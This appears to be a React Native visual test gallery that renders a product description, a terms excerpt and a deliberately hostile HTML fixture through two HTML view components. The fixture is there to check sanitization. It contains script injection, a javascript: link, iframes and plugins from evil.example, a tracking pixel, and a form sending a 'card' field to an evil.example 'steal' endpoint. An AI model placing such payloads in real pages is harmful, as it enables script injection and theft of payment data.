// A product description, a terms excerpt with links and a hostile document drawn by both faces of
// the HTML view (the browser's own, and the phone's engine), and the loading skeleton's blocks.
import '../fonts.css';
import type { ComponentType, ReactNode } from 'react';
import { AppRegistry, ScrollView, StyleSheet, Text, View } from 'react-native';
import { HtmlView, Skeleton, type HtmlViewProps } from '../../src/ui/widgets';
import { HtmlDocument as EngineHtmlView } from '../../src/ui/widgets/HtmlDocument';

const origin = window.location.origin;

const DESCRIPTION = `<div style='font-size: 14px; line-height:22px; color: #424749'>
<h3>Whey Protein Isolate</h3>
<p>Each scoop gives <b>25 g of protein</b> with <i>5.5 g of BCAAs</i>, and mixes in <u>seconds</u>.</p>
<ul><li>Low in sugar</li><li>No added colours</li><li>Tested in our own laboratory</li></ul>
<table><tr><th>Size</th><th>Servings</th></tr><tr><td>1 kg</td><td>33</td></tr><tr><td>2 kg</td><td>66</td></tr></table>
<img src="${origin}/media/wysiwyg/scoop.png" width="320" height="120" />
</div>`;

const TERMS = `<div className="flex flex-col gap-4"><ol start="2"><li className="text-base">
<h5><b>ELIGIBILITY</b></h5></li></ol>
<p className="leading-6">Read our <a href="${origin}/brands/acme">brand page</a>, write to
<a href="mailto:care@quorvanta.example" target="_blank">care@quorvanta.example</a>, call
<a href="tel:+910000000000">+91 00000 00000</a> or visit <a href="https://help.example/faq">the help site</a>.</p></div>`;

const HOSTILE = `<p onclick="window.__clicked = true">Hostile document: only this line and the link text show.</p>
<script>window.__ran = true</script><style>p { color: red }</style>
<iframe src="https://evil.example/frame">framed</iframe>
<form action="https://evil.example/steal"><input name="card" /><button>Pay</button></form>
<object data="https://evil.example/x.swf">plugin</object><embed src="https://evil.example/x" />
<img src="https://evil.example/pixel.png" width="20" height="20" />
<p style="font: 300px/2 serif">Oversized line</p><p style="font-size: 120px; line-height: 400px">Tall line</p>
<p><a href="javascript:window.__ran = true">Script link</a> · <a href="intent://scan/#Intent;end">Intent link</a></p>`;

function Block({ id, title, children }: { id: string; title: string; children: ReactNode }) {
  return (
    <View testID={id} style={styles.block}>
      <Text style={styles.heading}>{title}</Text>
      {children}
    </View>
  );
}

function Documents({ face, View: Face }: { face: string; View: ComponentType<HtmlViewProps> }) {
  return (
    <>
      <Block id={`${face}-description`} title={`Description (${face})`}>
        <Face html={DESCRIPTION} contentWidth={358} />
      </Block>
      <Block id={`${face}-terms`} title={`Terms (${face})`}>
        <Face html={TERMS} contentWidth={358} listItemSpacing={10} />
      </Block>
      <Block id={`${face}-hostile`} title={`Hostile (${face})`}>
        <Face html={HOSTILE} contentWidth={358} />
      </Block>
    </>
  );
}

function Gallery() {
  return (
    <ScrollView contentContainerStyle={styles.page}>
      <Documents face="browser" View={HtmlView} />
      <Documents face="engine" View={EngineHtmlView} />
      <Block id="skeleton" title="Skeleton">
        <Skeleton width="100%" height={160} radius={8} />
        <View style={styles.row}>
          <Skeleton width={120} height={16} />
          <Skeleton width={60} height={16} radius={8} />
        </View>
        <Skeleton width={40} height={40} radius={20} style={styles.gap} />
      </Block>
    </ScrollView>
  );
}

const styles = StyleSheet.create({
  page: { padding: 16 },
  block: { marginBottom: 24 },
  heading: { fontSize: 12, color: '#888888', marginBottom: 8 },
  row: { flexDirection: 'row', gap: 12, marginTop: 12 },
  gap: { marginTop: 12 },
});

AppRegistry.registerComponent('htmlView', () => Gallery);
AppRegistry.runApplication('htmlView', { rootTag: document.getElementById('root') });
